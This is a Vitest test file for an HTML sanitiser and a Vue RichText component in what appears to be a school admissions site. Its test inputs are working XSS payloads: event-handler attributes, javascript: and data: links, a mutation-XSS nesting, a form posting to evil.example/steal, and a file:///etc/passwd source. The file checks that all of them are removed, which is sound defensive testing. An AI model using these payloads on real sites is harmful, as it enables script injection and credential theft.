import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText from '@/components/RichText/RichText.vue'
import { cleanStyle, sanitizeHtml } from '@/common/sanitize'

/** Parses sanitised output so that checks look at what a browser would build, not at text. */
function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

function attributes(box: HTMLElement): string[] {
  return [...box.querySelectorAll('*')].flatMap((el) =>
    [...el.attributes].map((a) => `${el.tagName.toLowerCase()}@${a.name}=${a.value}`),
  )
}

describe('sanitizeHtml: hostile input', () => {
  it.each([
    ['script block', '<p>前</p><script>alert(1)</script><p>后</p>'],
    ['image with onerror', '<img src="x" onerror="alert(1)">'],
    ['link with onclick', '<a href="https://example.com" onclick="alert(1)">点</a>'],
    ['javascript: link', '<a href="javascript:alert(1)">点</a>'],
    ['javascript: link with blanks and entities', '<a href=" jav&#x09;ascript&#58;alert(1)">点</a>'],
    ['vbscript: link', '<a href="vbscript:msgbox(1)">点</a>'],
    ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点</a>'],
    ['svg with onload', '<svg onload="alert(1)"><script>alert(1)</script></svg>'],
    [
      'svg image trick',
      '<svg><image href="javascript:alert(1)"/></svg><math><mi xlink:href="javascript:alert(1)">x</mi></math>',
    ],
    ['svg data picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
    [
      'form and inputs',
      '<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form>',
    ],
    [
      'iframe, object and embed',
      '<iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="x">',
    ],
    ['style block and link tag', '<style>body{display:none}</style><link rel="stylesheet" href="x.css">'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
    ['mutation-xss nesting', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
    ['event attribute in upper case', '<P ONMOUSEOVER="alert(1)">文字</P>'],
    ['video without the switch', '<video src="https://cdn.example/a.mp4"></video>'],
  ])('%s leaves nothing that runs, submits or embeds', (_name, html) => {
    const box = parse(sanitizeHtml(html))
    expect(
      box.querySelector(
        'script, svg, math, form, input, button, iframe, object, embed, style, link, meta, video, noscript',
      ),
    ).toBeNull()
    for (const attribute of attributes(box)) {
      expect(attribute).not.toMatch(/@on/i)
      expect(attribute).not.toMatch(/=\s*(javascript|vbscript|data):/i)
    }
  })

  it('keeps the readable text around removed markup', () => {
    const box = parse(
      sanitizeHtml('<p>前</p><script>alert(1)</script><form><p>表单里的字</p></form><p>后</p>'),
    )
    expect(box.textContent).toBe('前表单里的字后')
  })

  it('removes style values that load addresses or move the content over the app', () => {
    expect(
      cleanStyle('color: red; background-image: url(https://t.example/p.gif); position: fixed; z-index: 99'),
    ).toBe('color: red')
    expect(cleanStyle('width: expression(alert(1)); font-size: 16px')).toBe('font-size: 16px')
  })
})

describe('sanitizeHtml: what stays', () => {
  it('keeps text, layout, table and picture markup', () => {
    const html =
      '<h2>招生简章</h2><p style="text-align: center">欢迎<strong>报考</strong></p><ul><li>一</li></ul>' +
      '<table><thead><tr><th>专业</th></tr></thead><tbody><tr><td colspan="2">护理</td></tr></tbody></table>' +
      '<img src="https://oss.example/a.png" alt="校园">'
    const box = parse(sanitizeHtml(html))
    expect(box.querySelector('h2')?.textContent).toBe('招生简章')
    expect(box.querySelector('p')?.getAttribute('style')).toBe('text-align: center')
    expect(box.querySelector('td')?.getAttribute('colspan')).toBe('2')
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://oss.example/a.png')
  })

  it.each([
    ['a pasted png', 'data:image/png;base64,iVBORw0KGgo=', true],
    ['a relative picture', '/assets/app/static/a.png', true],
    ['an svg data picture', 'data:image/svg+xml;base64,PHN2Zz4=', false],
    ['a file address', 'file:///etc/passwd', false],
  ])('a picture from %s is kept: %s', (_name, src, kept) => {
    const img = parse(sanitizeHtml(`<img src="${src}">`)).querySelector('img')
    expect(img?.getAttribute('src') ?? null).toBe(kept ? src : null)
  })

  it.each([
    ['https://www.example.com/a', true],
    ['tel:057188888888', true],
    ['mailto:zs@example.com', true],
    ['javascript:alert(1)', false],
  ])('link %s keeps its address (%s) and opens safely', (href, kept) => {
    const a = parse(sanitizeHtml(`<a href="${href}">点</a>`)).querySelector('a')!
    expect(a.getAttribute('href')).toBe(kept ? href : null)
    expect(a.getAttribute('target')).toBe('_blank')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
  })

  it('keeps a video with its sources only when asked, always with controls', () => {
    const html =
      '<video src="https://cdn.example/a.mp4" autoplay onplay="alert(1)"><source src="https://cdn.example/a.webm" type="video/webm"></video>'
    expect(parse(sanitizeHtml(html)).querySelector('video')).toBeNull()
    const video = parse(sanitizeHtml(html, { video: true })).querySelector('video')!
    expect(video.getAttribute('src')).toBe('https://cdn.example/a.mp4')
    expect(video.hasAttribute('controls')).toBe(true)
    expect(video.hasAttribute('autoplay')).toBe(false)
    expect(video.hasAttribute('onplay')).toBe(false)
    expect(video.querySelector('source')?.getAttribute('type')).toBe('video/webm')
  })

  it.each([[undefined], [null], [''], [42]])('answers the empty text for %s', (input) => {
    expect(sanitizeHtml(input)).toBe('')
  })
})

describe('RichText', () => {
  it('draws the sanitised HTML and follows the video switch', async () => {
    const wrapper = mount(RichText, {
      props: {
        html: '<p>说明</p><img src="x" onerror="alert(1)"><video src="https://cdn.example/a.mp4"></video>',
      },
    })
    expect(wrapper.find('p').text()).toBe('说明')
    expect(wrapper.find('img').attributes('onerror')).toBeUndefined()
    expect(wrapper.find('video').exists()).toBe(false)
    await wrapper.setProps({ allowVideo: true })
    expect(wrapper.find('video').exists()).toBe(true)
  })
})
